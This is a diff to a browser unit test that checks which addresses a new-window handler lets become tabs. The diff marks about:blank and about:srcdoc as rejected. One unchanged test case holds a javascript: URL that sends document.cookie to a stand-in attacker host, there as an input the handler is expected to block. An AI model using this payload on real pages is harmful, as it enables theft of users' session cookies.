@@ -107,7 +107,9 @@ TEST(NewWindowHandler, OnlyAddressesATabCouldNavigateToBecomeTabs)
     constexpr Case CASES[] = {
         { "https://elsewhere.example/", "https://elsewhere.example/", true },
         { "HTTP://forum.vorn.example/a", "http://forum.vorn.example/a", true },
-        { "about:blank", "about:blank", true },
+        // No tab bar would come back on it: a frame could leave the window blank.
+        { "about:blank", "about:blank", false },
+        { "ABOUT:srcdoc", "about:srcdoc", false },
         { "javascript:fetch('//evil.test/?'+document.cookie)", "javascript:fetch('//evil.test/?'+document.cookie)", false },
         { "JavaScript:alert(1)", "javascript:alert(1)", false },
         { " javascript:alert(1)", "javascript:alert(1)", false },
